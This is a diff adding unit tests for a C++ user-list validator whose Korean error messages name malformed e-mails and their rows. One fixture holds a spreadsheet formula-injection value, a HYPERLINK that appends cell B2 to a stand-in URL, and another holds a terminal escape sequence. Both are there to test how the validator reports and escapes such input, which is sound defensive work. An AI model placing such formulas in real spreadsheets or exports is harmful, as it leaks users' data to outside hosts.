@@ -23,6 +23,12 @@ TEST_P(InputProblem, NamesTheFirstRuleBroken) {
 
 const common::UserList kim{{"Kim", "kim@example.com"}};
 
+TEST(InputProblem, NamesTheRowTheUserSees) {
+    const common::UserList users{{"Kim", "kim@example.com"}, {"Lee", "lee(x)@example.com"}};
+    EXPECT_EQ(user_list::input_problem({"10.0.0.1"}, "admin", users, {3, 7}),
+              "이메일이 이상합니다: lee(x)@example.com (7행: @ 앞에 쉼표, 괄호, 따옴표가 있습니다)");
+}
+
 INSTANTIATE_TEST_SUITE_P(
     Rules, InputProblem,
     testing::Values(
@@ -45,6 +51,25 @@ INSTANTIATE_TEST_SUITE_P(
                   "admin",
                   {{"Kim", "kim.example.com"}},
                   "이메일이 이상합니다: kim.example.com"},
+        // What a formula's second argument leaves in the e-mail of a line split at its ";".
+        InputCase{
+            "email_with_a_formulas_rest",
+            {"10.0.0.1"},
+            "admin",
+            {{"Kim", "kim@example.com"}, {"=HYPERLINK(\"http://a.example/?\"&B2", "\"x\"),b1@example.com"}},
+            "이메일이 이상합니다: \"x\"),b1@example.com (2행: @ 앞에 쉼표, 괄호, 따옴표가 있습니다)"},
+        InputCase{"comma_before_the_at",
+                  {"10.0.0.1"},
+                  "admin",
+                  {{"Kim", "kim,lee@example.com"}},
+                  "이메일이 이상합니다: kim,lee@example.com (1행: @ 앞에 쉼표, 괄호, 따옴표가 있습니다)"},
+        InputCase{
+            "quoted_local_part", {"10.0.0.1"}, "admin", {{"Kim", "\"kim,minsu\"@example.com"}}, std::nullopt},
+        InputCase{"control_characters_shown_escaped",
+                  {"10.0.0.1"},
+                  "admin",
+                  {{"Kim", "kim\x1b[2J"}},
+                  "이메일이 이상합니다: kim\\x1B[2J"},
         InputCase{"name_only", {"10.0.0.1"}, "admin", {{"Kim", ""}}, "이메일이 이상합니다: "},
         InputCase{"bad_email_first_then_no_name",
                   {"10.0.0.1"},
